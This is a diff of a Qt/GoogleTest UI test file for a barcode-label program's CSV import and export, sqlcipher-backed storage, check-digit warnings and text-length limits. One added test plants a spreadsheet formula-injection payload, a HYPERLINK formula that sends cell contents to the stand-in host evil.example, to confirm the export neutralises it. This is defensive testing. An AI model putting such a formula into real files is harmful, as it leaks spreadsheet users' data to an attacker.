@@ -1,6 +1,8 @@
 // Record files and check digits, driven through the real window: "导入…" and
 // "导出…" with their dialogs, the red barcodes, "修正校验位" and the question
 // before printing. The sqlcipher command-line tool judges what is stored.
+#include <sys/stat.h>
+
 #include <QHelpEvent>
 #include <QLabel>
 #include <QProcess>
@@ -37,6 +39,7 @@ class RecordFiles : public MainWindowFixture {
         (categoryAnswer.isEmpty() ? d->BitBtn2 : d->BitBtn1)->click();
       } else if (auto *d = qobject_cast<app::TCsvImportDialog *>(modal)) {
         previewed = d->Summary->text();
+        warned = d->Warnings->isHidden() ? QString() : d->Warnings->text();
         if (ok)
           QTest::keyClick(d->OkButton, Qt::Key_Return);
         else
@@ -59,12 +62,13 @@ class RecordFiles : public MainWindowFixture {
   }
   // Rows after the six seed rows as the sqlcipher tool reads them from the
   // keyed file: every text column in hex, so line breaks and commas survive.
-  QStringList StoredBySqlcipher() {
+  QStringList StoredBySqlcipher(const QString &where = "ID>6") {
     QProcess p;
     p.start("sqlcipher", {dm->DatabasePath()});
     p.write("PRAGMA key='8142';\n.headers off\n.mode list\n"
             "select hex(bintype)||','||hex(demoName)||','||hex(barcode)||','||hex(labdi)||','||"
-            "hex(cName)||','||hex(danjain)||','||yesprn||','||printzan from Labeldemo where ID>6 order by ID;\n");
+            "hex(cName)||','||hex(danjain)||','||yesprn||','||printzan from Labeldemo where " +
+            where.toUtf8() + " order by ID;\n");
     p.closeWriteChannel();
     if (!p.waitForFinished(20000)) return {"sqlcipher did not finish"};
     QStringList rows;
@@ -78,7 +82,7 @@ class RecordFiles : public MainWindowFixture {
     }
     return rows;
   }
-  QString previewed, categoryAnswer;
+  QString previewed, warned, categoryAnswer;
 };
 
 TEST_F(RecordFiles, Gb18030FileWithQuotedCommasAndLineBreaksImportsExactly) {
@@ -93,7 +97,7 @@ TEST_F(RecordFiles, Gb18030FileWithQuotedCommasAndLineBreaksImportsExactly) {
   EXPECT_NE(previewed.indexOf("GB18030"), -1) << previewed.toStdString();
   EXPECT_NE(previewed.indexOf("共有 2 条记录"), -1) << previewed.toStdString();
   EXPECT_EQ(StoredBySqlcipher(),
-            (QStringList{"成衣类|衬衣|6901028095884|标题,带逗号|品名:衬衣\r\n第二行|单价:¥12.50;|Y|3",
+            (QStringList{"成衣类|衬衣|6901028095884|标题,带逗号|品名:衬衣\r\n第二行|单价:¥12.50；|Y|3",
                          "成衣类|裤子 \"大号\"|123456780|-|品名:裤子|单价:30|N|0"}));
   // The tree and the grid show the new rows at once.
   EXPECT_NE(Find("成衣类", "裤子 \"大号\""), nullptr);
@@ -189,6 +193,117 @@ TEST_F(RecordFiles, PrintingWrongCheckDigitsAsksOnceAndNoKeepsEverything) {
   EXPECT_EQ(boxes, QStringList{"提示：|有 2 个条形码的校验位不对，扫描枪可能读不出。继续打印吗？"});
   EXPECT_EQ(Table("yesprn", "ID<=2"), (QStringList{"成衣类/模板1/Y", "成衣类/模板2/Y"}))
       << "the answer No leaves the marks as they were";
+}
+
+TEST_F(RecordFiles, ExportedFormulasAndLongTextsImportBackExactly) {
+  // A supplier's formula, and texts of 63 and 66 characters that the grid
+  // and the editor stored but the import refused.
+  Execute("update Labeldemo set cName='=HYPERLINK(\"http://evil.example/?d=\"&C3,\"点此\")', "
+          "labdi='" + QString(63, QChar(u'标')) + "', danjain='-5' where ID=1");
+  Execute("update Labeldemo set labdi='" + QString(66, QChar('x')) + "', cName='@SUM(A1)' where ID=2");
+  Select(Find("成衣类"));
+  const QString path = dir.filePath("out.csv");
+  Export(path);
+  QFile f(path);
+  ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+  const QString text = QString::fromUtf8(f.readAll());
+  EXPECT_TRUE(text.contains(",\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&C3,\"\"点此\"\")\",")) << text.toStdString();
+  EXPECT_TRUE(text.contains(",'@SUM(A1),")) << text.toStdString();
+  EXPECT_TRUE(text.contains(",-5,")) << "a plain number stays a number";
+  Import(path);
+  const QStringList before = StoredBySqlcipher("ID<=3"), after = StoredBySqlcipher("ID>6");
+  ASSERT_EQ(after.size(), 3) << boxes.join("\n").toStdString();
+  for (int i = 0; i < 3; ++i)
+    EXPECT_EQ(after[i].section('|', 0, 5), before[i].section('|', 0, 5)) << "row " << i + 1;
+}
+
+TEST_F(RecordFiles, ImportWarnsOfShortBarcodesAndRefusesMangledOnes) {
+  WriteFile("short.csv", "模板名,条形码数据\na,6901028095884\nb,69010280958\n");
+  Select(Find("成衣类"));
+  Import(dir.filePath("short.csv"));
+  EXPECT_NE(warned.indexOf("第 3 行“条形码数据”：“69010280958”有 11 位数字"), -1) << warned.toStdString();
+  EXPECT_EQ(StoredBySqlcipher().size(), 2) << "imported all the same";
+
+  WriteFile("sci.csv", "模板名,条形码数据\nc,6901028095884\nd,6.90103E+12\n");
+  boxes.clear();
+  Import(dir.filePath("sci.csv"));
+  EXPECT_TRUE(previewed.isEmpty());
+  ASSERT_EQ(boxes.size(), 1);
+  EXPECT_NE(boxes[0].indexOf("第 3 行“条形码数据”：“6.90103E+12”是表格软件改成科学计数法的数字"), -1)
+      << boxes[0].toStdString();
+  EXPECT_EQ(StoredBySqlcipher().size(), 2);
+}
+
+TEST_F(RecordFiles, ImportFromADeviceOrAPipeIsRefusedAtOnce) {
+  const QString fifo = dir.filePath("pipe.csv");
+  ASSERT_EQ(mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
+  Select(Find("成衣类"));
+  for (const QString &path : {QStringLiteral("/dev/zero"), fifo}) {
+    boxes.clear();
+    Import(path);
+    ASSERT_EQ(boxes.size(), 1) << path.toStdString();
+    EXPECT_NE(boxes[0].indexOf("不是普通文件"), -1) << boxes[0].toStdString();
+  }
+  EXPECT_TRUE(StoredBySqlcipher().isEmpty());
+}
+
+TEST_F(RecordFiles, GridAndEditorKeepTheSameRuleForTextsAsTheImport) {
+  const QString tooLong(store::kMaxStoredTextLength + 1, QChar('x'));
+  const QString longest(store::kMaxStoredTextLength, QChar('y'));
+  const QString refusal = store::StoredTextProblem("cName", tooLong);
+  ASSERT_FALSE(refusal.isEmpty());
+
+  // The grid: the text typed into 品名(第三行) of the first row.
+  Select(Find("成衣类"));
+  window->PageControl1->setCurrentIndex(1);
+  window->show();
+  ASSERT_TRUE(QTest::qWaitForWindowExposed(window.get()));
+  platform::DataGrid *grid = window->FlatduDBGrid1;
+  auto typeIntoCell = [&](const QString &typed) {
+    grid->setFocus();
+    grid->setCurrentIndex(grid->model()->index(0, 6));
+    QTest::keyClick(grid, Qt::Key_F2);
+    QWidget *editor = QApplication::focusWidget();
+    ASSERT_NE(editor, grid);
+    QTest::keyClick(editor, Qt::Key_A, Qt::ControlModifier);
+    QTest::keyClicks(editor, typed);
+    QTest::keyClick(editor, Qt::Key_Return);
+    QApplication::processEvents();
+  };
+  boxes.clear();
+  typeIntoCell(tooLong);
+  ASSERT_EQ(boxes.size(), 1);
+  EXPECT_EQ(boxes[0], "提示：|" + refusal + "没有保存，原来的值保留不变。");
+  EXPECT_EQ(Table("cName", "ID=1"), QStringList{"成衣类/模板1/品名:衣服"});
+  boxes.clear();
+  typeIntoCell(longest);
+  EXPECT_TRUE(boxes.isEmpty()) << boxes.join("\n").toStdString();
+  EXPECT_EQ(Table("cName", "ID=1"), QStringList{"成衣类/模板1/" + longest});
+
+  // The editor: 修改 on 模板2, 品名 too long; the panel stays open.
+  QTreeWidgetItem *t = Find("成衣类", "模板2");
+  Select(t);
+  window->BitBtn2->click();
+  window->CheckBox3->setChecked(true);
+  window->Edit5->setText(tooLong);
+  boxes.clear();
+  window->BitBtn8->click();
+  ASSERT_EQ(boxes.size(), 1);
+  EXPECT_EQ(boxes[0], "提示：|" + refusal + "请改短后再保存。");
+  EXPECT_FALSE(window->Panel3->isHidden());
+  EXPECT_EQ(Table("cName", "ID=2"), QStringList{"成衣类/模板2/品名:裤子"});
+  window->Edit5->setText(longest);
+  window->BitBtn8->click();
+  EXPECT_TRUE(window->Panel3->isHidden());
+  EXPECT_EQ(Table("cName", "ID=2"), QStringList{"成衣类/模板2/" + longest});
+
+  // And what both stored exports and imports back.
+  Select(Find("成衣类"));
+  Export(dir.filePath("long.csv"));
+  Import(dir.filePath("long.csv"));
+  EXPECT_EQ(Table("cName", "ID>6").mid(0, 2),
+            (QStringList{"成衣类/模板1/" + longest, "成衣类/模板2/" + longest}))
+      << boxes.join("\n").toStdString();
 }
 
 }  // namespace
